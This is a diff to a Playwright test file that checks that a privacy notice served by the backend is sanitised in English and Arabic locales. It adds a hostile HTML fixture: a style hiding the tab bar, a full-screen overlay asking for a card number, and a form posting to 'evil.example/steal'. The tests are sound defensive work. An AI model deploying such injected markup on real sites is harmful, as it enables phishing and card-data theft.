@@ -13,7 +13,8 @@ test.beforeEach(async ({ page }) => {
 })
 
 const homeScreen = (page: Page) => page.locator('.tab-frame [data-state="tavo.home"]')
-const sideMenu = (page: Page) => page.getByRole('navigation', { name: 'Account and services' })
+const sideMenu = (page: Page, name = 'Account and services') =>
+  page.getByRole('navigation', { name })
 const toasts = (page: Page) => page.locator('.notifier-container.active')
 const accountWindow = (page: Page, title: string) =>
   page.getByRole('dialog').filter({ has: page.getByRole('heading', { name: title }) })
@@ -91,6 +92,73 @@ test('the privacy notice from the registration shows without its script and retu
   await expect(privacy).toBeHidden()
   await expect(register.locator('input[name="name"]')).toHaveValue('Rae')
   expect(dialogs).toBe(0)
+})
+
+// A notice that tries to take over the app: a style that hides the tab bar and lays a banner
+// over everything, and a form that posts a card number elsewhere.
+const HOSTILE_NOTICE = [
+  '<p>We keep your data safe.</p>',
+  '<style>.tab-bar{display:none}</style>',
+  '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Enter your card number</div>',
+  '<form action="https://evil.example/steal" method="post">',
+  '<label>Card number <input name="card"></label><button>Send</button></form>',
+  '<p>Read <a href="https://sorvana.example/privacy">the policy</a>.</p>',
+].join('')
+
+test('a privacy notice holding a style and a form shows only its text and links; the tab bar stays', async ({
+  page,
+}) => {
+  await page.route('**/franchises/10/privacynotice*', (route) =>
+    route.fulfill({ json: { Value: HOSTILE_NOTICE } }),
+  )
+  await openFromMenu(page, 'Privacy and Terms')
+  const privacy = accountWindow(page, 'Privacy and Terms')
+  const notice = privacy.locator('.terms-window__markup')
+  await expect(notice).toContainText('We keep your data safe.')
+  await expect(notice.getByRole('link', { name: 'the policy' })).toHaveAttribute(
+    'href',
+    'https://sorvana.example/privacy',
+  )
+  for (const taken of ['style', 'form', 'input', 'button', '[style]'])
+    await expect(notice.locator(taken)).toHaveCount(0)
+  expect(
+    await page
+      .locator('style')
+      .evaluateAll((styles) =>
+        styles.some((style) => style.textContent.includes('.tab-bar{display:none}')),
+      ),
+  ).toBe(false)
+  expect(await wcag22AaViolations(page)).toEqual([])
+
+  await privacy.getByRole('button', { name: 'Accept' }).click()
+  await expect(privacy).toBeHidden()
+  await expect(page.locator('.tab-bar')).toBeVisible()
+  await expect(page.getByText('Enter your card number')).toHaveCount(0)
+})
+
+test.describe('in Arabic', () => {
+  test.use({ locale: 'ar-AE' })
+
+  test('a privacy notice holding a style and a form shows only its text, and meets WCAG 2.2 AA', async ({
+    page,
+  }) => {
+    await page.route('**/franchises/10/privacynotice*', (route) =>
+      route.fulfill({ json: { Value: HOSTILE_NOTICE } }),
+    )
+    await page.goto('/')
+    await expect(homeScreen(page)).toBeVisible()
+    await page.getByRole('button', { name: 'الحساب والخدمات' }).click()
+    await sideMenu(page, 'الحساب والخدمات')
+      .getByRole('button', { name: 'الخصوصية والشروط' })
+      .click()
+    const privacy = accountWindow(page, 'الخصوصية والشروط')
+    const notice = privacy.locator('.terms-window__markup')
+    await expect(notice).toContainText('We keep your data safe.')
+    await expect(notice.locator('form, input, style, [style]')).toHaveCount(0)
+    expect(await wcag22AaViolations(page)).toEqual([])
+    await privacy.getByRole('button', { name: 'موافق' }).click()
+    await expect(page.locator('.tab-bar')).toBeVisible()
+  })
 })
 
 test('password reset: an unknown e-mail is refused', async ({ page }) => {
